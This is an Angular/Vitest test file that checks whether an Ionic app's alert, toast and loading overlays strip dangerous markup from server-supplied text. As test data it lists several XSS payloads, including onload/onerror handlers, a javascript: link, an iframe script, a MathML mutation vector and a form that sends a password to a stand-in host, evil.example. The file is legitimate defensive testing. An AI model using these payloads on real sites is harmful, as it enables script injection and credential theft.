import { TestBed } from '@angular/core/testing';
import { afterEach, describe, expect, it } from 'vitest';
import { AlertService } from '../feedback/alert.service';
import { LoadingService } from '../feedback/loading.service';
import { ToastService } from '../feedback/toast.service';
import { overlaysInDocument, provideRealOverlays, removeOverlays, settle } from '../feedback/testing/real-overlays';
import { PilotingService } from '../piloting/piloting.service';
import { provideFakePlatforms } from '../platform/testing/provide-fake-platforms';

type Pwned = { __pwned?: string };

/** Server texts as an attacker writes them; each would set `window.__pwned` if it ran. */
const PAYLOADS: [string, string][] = [
  ['a nested SVG load handler', `<svg><svg onload="window.__pwned='svg'"></svg></svg>Aide`],
  ['an image error handler', `<img src="x" onerror="window.__pwned='img'">Aide`],
  ['a script address', `<a href="javascript:window.__pwned='a'">Aide</a>`],
  ['an inline frame document', `<iframe srcdoc="<script>parent.__pwned='iframe'</script>"></iframe>Aide`],
  ['a form posting elsewhere', `<form action="https://evil.example/steal"><input name="password"><button>Aide</button></form>`],
  ['a mutation through MathML', `<math><mtext><table><mglyph><style><img src="x" onerror="window.__pwned='math'">Aide`],
];

/** The elements the CMS sanitiser keeps; anything else in an overlay message came through unsanitised. */
const ALLOWED = new Set(['h1', 'h2', 'h3', 'h4', 'h5', 'h6', 'p', 'span', 'div', 'br', 'i', 'b', 'u', 'img', 'a', 'ul', 'li', 'table', 'tbody', 'tr', 'td']);

function setUp(smartphoneVersionMessage?: string) {
  TestBed.configureTestingModule({
    providers: [provideRealOverlays(), provideFakePlatforms(), { provide: PilotingService, useValue: { clientConfig: { smartphoneVersionMessage } } }],
  });
}

/** The rendered message of the overlay of `tag` on screen. */
async function renderedMessage(tag: string, selector: string): Promise<Element> {
  await settle(() => overlaysInDocument<HTMLElement & { presented: boolean }>(tag).some((overlay) => overlay.presented));
  const overlay = overlaysInDocument(tag).at(-1)!;
  const message = (overlay.shadowRoot ?? overlay).querySelector(selector);
  if (!message) throw new Error(`no ${selector} in ${tag}`);
  return message;
}

/** Each way a text reaches the framework's HTML messages, and where the message is drawn. */
const SINKS: [string, (payload: string) => void, string, string][] = [
  ['presentAlertWithButtons', (payload) => void TestBed.inject(AlertService).presentAlertWithButtons('Aide', payload), 'ion-alert', '.alert-message'],
  ['showAlert', (payload) => void TestBed.inject(AlertService).showAlert('Aide', payload), 'ion-alert', '.alert-message'],
  [
    'presentAlertWithResolve',
    (payload) => void TestBed.inject(AlertService).presentAlertWithResolve('Aide', payload, ['OK'], () => undefined),
    'ion-alert',
    '.alert-message',
  ],
  [
    'alertCtrl.create',
    (payload) => void TestBed.inject(AlertService).alertCtrl.create({ message: payload }).then((alert) => alert.present()),
    'ion-alert',
    '.alert-message',
  ],
  ['presentToast', (payload) => void TestBed.inject(ToastService).presentToast(payload), 'ion-toast', '.toast-message'],
  ['presentLoading', (payload) => void TestBed.inject(LoadingService).presentLoading(payload), 'ion-loading', '.loading-content'],
];

describe('overlay messages: no server text runs as script', () => {
  afterEach(() => {
    removeOverlays();
    delete (window as Pwned).__pwned;
  });

  const cases = SINKS.flatMap(([sink, show, tag, selector]) =>
    PAYLOADS.map(([payload, html]) => [sink, payload, html, show, tag, selector] as const),
  );

  it.each(cases)('%s with %s', async (_sink, _payload, html, show, tag, selector) => {
    setUp();
    show(html);
    const message = await renderedMessage(tag, selector);

    const elements = [...message.querySelectorAll('*')];
    expect(elements.map((element) => element.localName).filter((name) => !ALLOWED.has(name))).toEqual([]);
    expect(elements.flatMap((element) => element.getAttributeNames()).filter((name) => name.startsWith('on'))).toEqual([]);
    const values = elements.flatMap((element) => element.getAttributeNames().map((name) => element.getAttribute(name) ?? ''));
    expect(values.filter((value) => /javascript:|__pwned/i.test(value))).toEqual([]);
    expect((window as Pwned).__pwned).toBeUndefined();
  });

  it("the update alert's configuration text, read before any log-in, is sanitised too", async () => {
    setUp(`<svg><svg onload="window.__pwned='config'"></svg></svg><b>Mettez</b> à jour`);
    void TestBed.inject(AlertService).presentStoreAlert();
    const message = await renderedMessage('ion-alert', '.alert-message');
    expect(message.innerHTML).toBe('<b>Mettez</b> à jour');
  });

  it('keeps the markup the app itself writes: paragraphs, line breaks, lists, bold text and links', async () => {
    setUp();
    const html = '<p>Un</p>Deux<br>Trois<ul><li>Quatre</li></ul><b>Cinq</b> <a href="https://portail.example.fr/aide">Six</a>';
    void TestBed.inject(AlertService).presentAlertWithButtons('Aide', html);
    const message = await renderedMessage('ion-alert', '.alert-message');
    expect(message.innerHTML).toBe(html);
  });
});
